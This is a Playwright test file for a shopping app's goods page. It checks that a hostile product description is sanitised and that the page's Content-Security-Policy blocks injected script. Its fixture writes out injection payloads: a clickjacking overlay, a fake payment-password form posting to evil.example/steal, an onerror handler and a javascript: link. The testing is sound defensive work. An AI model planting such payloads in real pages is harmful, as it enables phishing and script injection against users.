// @ts-nocheck
import { expect, expectHomeTab, screen, test, topPath } from './fixtures'

/** A goods description as a hostile server (or a hijacked editor account) might send it. */
const HOSTILE = [
  '<div style="position:fixed; inset:0; z-index:99999; background-color:rgba(0,0,0,0.01)">领取福利</div>',
  '<form action="https://evil.example/steal" method="post"><p>请输入6位安全密码</p><input name="pw" type="password" inputmode="numeric"><button>确认支付</button></form>',
  '<style>.goods__buy, .mv-frame { display: none !important }</style>',
  '<a href="javascript:window.__hostile = 1">点此领取</a>',
  '<img src="x" onerror="window.__hostile = 2">',
  '<a href="https://evil.example/deal">官方活动</a>',
  '<a href="/pages/user/help/article?key=buy">消费须知</a>',
].join('')

test('a hostile goods description draws harmless: 立即购买 still buys and nothing posts outside', async ({ page, openApp, loginAs, sandbox, csp }) => {
  csp.expect('script-src-attr')
  csp.expect('style-src-elem')
  await loginAs()
  sandbox.server.state.mallGoods[0].lines.push(HOSTILE)
  // What the system is asked to open, instead of a real browser window.
  await page.addInitScript(() => {
    const w = window as unknown as { __opened: string[] }
    w.__opened = []
    window.open = (url?: string | URL) => (w.__opened.push(String(url)), null)
  })
  const outside: string[] = []
  page.on('request', (r) => void (r.url().includes('evil.example') && outside.push(r.url())))
  await openApp()
  await expectHomeTab(page)
  await page.evaluate(() => (window as unknown as { __morvessa: { nav: { push(url: string): Promise<void> } } }).__morvessa.nav.push('/pages/mall/goods?id=1'))
  const goods = screen(page, 'pages/mall/goods')
  await expect(goods.getByRole('heading', { name: '便携颈肩按摩仪' })).toBeVisible()
  const content = goods.locator('.goods__content')
  await expect(content.getByText('领取福利')).toBeVisible()

  // No form, control or style sheet came in, and nothing of the text sits in a layer of its own.
  expect(await page.evaluate(() => document.forms.length)).toBe(0)
  await expect(content.locator('input, button, style, [style*="position"], [style*="inset"]')).toHaveCount(0)
  await expect(content.getByText('请输入6位安全密码')).toHaveCount(0)
  await expect(goods.locator('.goods__buy').first()).toBeVisible()

  // A javascript: link does nothing; an outside address asks first, naming its host.
  await content.getByText('点此领取').tap()
  await content.getByText('官方活动').tap()
  const dialog = page.locator('.van-dialog', { hasText: 'evil.example' })
  await expect(dialog).toBeVisible()
  await dialog.getByRole('button', { name: '取消' }).tap()
  await content.getByText('官方活动').tap()
  await page.locator('.van-dialog', { hasText: 'evil.example' }).getByRole('button', { name: '打开' }).tap()
  await expect.poll(() => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://evil.example/deal'])
  expect(await topPath(page)).toBe('pages/mall/goods')

  // An app path opens as a screen of the app.
  await content.getByText('消费须知').tap()
  await expect.poll(() => topPath(page)).toBe('pages/user/help/article')
  await page.goBack()
  await expect.poll(() => topPath(page)).toBe('pages/mall/goods')

  // 立即购买 is what a tap on it reaches, and it buys.
  const buy = goods.locator('.mv-bottom').getByRole('button', { name: '立即购买' })
  // Asked until the screen has slid back in: mid-slide the button's centre may lie outside the window.
  const hitAtCentre = async () => {
    const box = (await buy.boundingBox())!
    return page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.textContent?.trim(), [box.x + box.width / 2, box.y + box.height / 2])
  }
  await expect.poll(hitAtCentre).toBe('立即购买')
  await buy.tap()
  await expect.poll(() => topPath(page)).toBe('pages/mall/pay')
  await expect(screen(page, 'pages/mall/pay')).toBeVisible()

  expect(await page.evaluate(() => (window as unknown as { __hostile?: number }).__hostile)).toBeUndefined()
  expect(outside).toEqual([])
})

test('the page runs under its Content-Security-Policy: script added at run time never runs', async ({ page, openApp, csp }) => {
  csp.expect('script-src-elem')
  await openApp()
  await expectHomeTab(page)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("form-action 'none'")
  await page.evaluate(() => {
    const script = document.createElement('script')
    script.textContent = 'window.__inline = 1'
    document.head.append(script)
  })
  await expect.poll(() => csp.seen.length).toBeGreaterThan(0)
  expect(await page.evaluate(() => (window as unknown as { __inline?: number }).__inline)).toBeUndefined()
})
